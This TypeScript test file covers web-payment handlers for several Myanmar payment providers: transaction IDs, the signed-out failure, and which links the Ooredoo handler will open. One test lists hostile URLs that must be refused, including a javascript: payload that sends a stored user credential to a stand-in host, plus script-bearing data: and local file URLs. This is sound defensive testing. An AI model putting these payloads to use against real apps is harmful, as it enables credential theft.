import { describe, expect, it, vi } from 'vitest';
import { success } from '@/core/data-state';
import { ClientAuthenticationRequiredFailure } from '@/core/error/failures';
import { TransactionIdGenerator } from '@/data/services/payment/transaction-id-generator';
import { GenerateTransactionIdUsecase } from '@/domain/usecases/payment/generate-transaction-id-usecase';
import type { WavePayGeneratePaymentUrlParam } from '@/domain/usecases/payment/generate-payment-url-usecases';
import type { LocalizedText } from '@/core/localized-text';
import { fakeAuthentication, viewer } from '@/test/catalogue-fakes';
import { CBPaymentCubit, MptPaymentCubit, OoredooPaymentCubit, WavePaymentCubit } from './web-payment-cubits';

function setUp(signedIn = true) {
  let now = 1_766_745_600_123;
  const ids = new GenerateTransactionIdUsecase(new TransactionIdGenerator(() => now++));
  const useCase = {
    call: vi.fn(async (_param: WavePayGeneratePaymentUrlParam) => success('https://pay.example')),
  };
  const auth = fakeAuthentication(signedIn ? viewer : undefined);
  const launcher = { openUrl: vi.fn(async (_url: string) => true) };
  const snacks: string[] = [];
  const snackShower = {
    info: () => undefined,
    success: () => undefined,
    error: (message: LocalizedText) => void snacks.push(typeof message === 'string' ? message : message.en),
  };
  return {
    useCase,
    launcher,
    snacks,
    cb: new CBPaymentCubit(ids, useCase, auth),
    wave: new WavePaymentCubit(ids, useCase, auth),
    mpt: new MptPaymentCubit(ids, useCase, auth),
    ooredoo: new OoredooPaymentCubit(ids, useCase, auth, launcher, snackShower),
  };
}

describe('the web-payment holders', () => {
  it('send the user, the plan, a whole new transaction id each time, and the route as each provider does', async () => {
    const { useCase, cb, wave, mpt, ooredoo } = setUp();
    await cb.generateUrl('p');
    await cb.generateUrl('p');
    await wave.generateUrl('p');
    await mpt.generateUrl('p');
    await ooredoo.generateUrl('p', '/player?contentChildId=7');
    await ooredoo.generateUrl('p', undefined);
    const params = useCase.call.mock.calls.map(([param]) => param);
    expect(params.map((p) => p.transactionId)).toEqual([
      '17667456001231766745600123',
      '17667456001241766745600124',
      '17667456001251766745600125',
      '17667456001261766745600126',
      '17667456001271766745600127',
      '17667456001281766745600128',
    ]);
    expect(params.every((p) => p.userId === viewer.id && p.planId === 'p')).toBe(true);
    // Skips the two CB calls, whose route is not checked here. WavePay and MPT send an empty
    // string, and Ooredoo sends its route, or an empty string when it is undefined.
    expect(params.slice(2).map((p) => p.redirectRoute)).toEqual(['', '', '/player?contentChildId=7', '']);
  });

  it('fail with a clear failure when nobody is signed in', async () => {
    const { useCase, cb } = setUp(false);
    const result = await cb.generateUrl('p');
    expect(useCase.call).not.toHaveBeenCalled();
    // If the result is not a failure the expression is false, which is no instance of the class,
    // so the test still fails.
    expect(result.kind === 'failed' && result.failure).toBeInstanceOf(ClientAuthenticationRequiredFailure);
  });

  it.each([
    ['a script', 'javascript:fetch("//x/"+localStorage.getItem("CapacitorStorage.USER_CREDENTIAL"))'],
    ['a script behind a blank', ' javascript:alert(1)'],
    ['inline data', 'data:text/html,<script>alert(1)</script>'],
    ['a local file', 'file:///data/data/app.orvanta.client/shared_prefs/x.xml'],
    ["the browser's own file system", 'filesystem:https://orvanta.app/temporary/x'],
    ['the source of a page', 'view-source:https://orvanta.app/'],
  ])('Ooredoo never hands out %s: an error snack instead', async (_name, url) => {
    const { ooredoo, launcher, snacks } = setUp();
    await expect(ooredoo.openOutside(url)).resolves.toBe(false);
    expect(launcher.openUrl).not.toHaveBeenCalled();
    expect(snacks).toEqual(['This link could not be opened.']);
  });

  it.each([
    ['a web address', 'https://pay.ooredoo.example/checkout/1', true, []],
    ['an app link', 'ooredoo-money://pay?order=1', true, []],
    [
      'a web address nothing opens',
      'https://pay.ooredoo.example/checkout/1',
      false,
      ['This link could not be opened.'],
    ],
  ])('Ooredoo hands %s to the system', async (_name, url, opens, shown) => {
    const { ooredoo, launcher, snacks } = setUp();
    launcher.openUrl.mockResolvedValueOnce(opens);
    await expect(ooredoo.openOutside(url)).resolves.toBe(opens);
    expect(launcher.openUrl).toHaveBeenCalledWith(url);
    expect(snacks).toEqual(shown);
  });
});
